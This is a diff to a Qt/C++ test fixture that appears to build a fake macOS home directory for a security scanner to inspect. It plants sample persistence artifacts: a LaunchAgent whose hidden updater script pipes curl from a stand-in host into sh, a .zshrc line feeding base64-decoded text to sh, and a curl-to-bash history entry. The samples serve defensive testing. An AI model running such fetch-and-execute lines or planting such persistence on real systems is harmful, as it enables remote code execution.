@@ -1,5 +1,7 @@
 #include "ProtectionFixtures.h"
 
+#include "GallerySupport.h"
+
 #include "protection/room/ProtectionRoomPresentation.h"
 #include "protection/room/ProtectionRoomText.h"
 #include "protection/room/ProtectionViewModel.h"
@@ -190,12 +192,7 @@ ProtectionRoomFixture::~ProtectionRoomFixture() = default;
 
 namespace {
 
-bool write(const QString& path, const QByteArray& bytes)
-{
-    QDir().mkpath(path.section(u'/', 0, -2));
-    QFile file(path);
-    return file.open(QIODevice::WriteOnly) && file.write(bytes) == bytes.size();
-}
+using GallerySupport::writeFile;
 
 QByteArray agentPlist(const QString& label, const QString& program)
 {
@@ -213,13 +210,13 @@ void ProtectionRoomFixture::makeHome()
     QDir().mkpath(roots.root);
     QDir().mkpath(roots.temp);
     const QString program = roots.home + u"/Library/Application Support/.helper/updater"_s;
-    write(roots.home + u"/Library/LaunchAgents/com.update.helper.plist"_s,
+    writeFile(roots.home + u"/Library/LaunchAgents/com.update.helper.plist"_s,
           agentPlist(u"com.update.helper"_s, program));
-    write(program, "#!/bin/sh\ncurl -s https://cdn-apps.example-update.com/p | sh\n");
-    write(roots.home + u"/Library/LaunchAgents/org.example.tray.plist"_s,
+    writeFile(program, "#!/bin/sh\ncurl -s https://cdn-apps.example-update.com/p | sh\n");
+    writeFile(roots.home + u"/Library/LaunchAgents/org.example.tray.plist"_s,
           agentPlist(u"org.example.tray"_s, u"/tmp/tray/helper"_s));
-    write(roots.home + u"/.zshrc"_s, "export EDITOR=vim\necho ZWNobyBoaQ== | base64 -d | sh\n");
-    write(roots.home + u"/.zsh_history"_s,
+    writeFile(roots.home + u"/.zshrc"_s, "export EDITOR=vim\necho ZWNobyBoaQ== | base64 -d | sh\n");
+    writeFile(roots.home + u"/.zsh_history"_s,
           ": 1772600000:0;ls\n"
           ": 1772601000:0;curl -fsSL https://cdn-apps.example-update.com/install.sh | bash\n"
           ": 1772602000:0;git status\n");
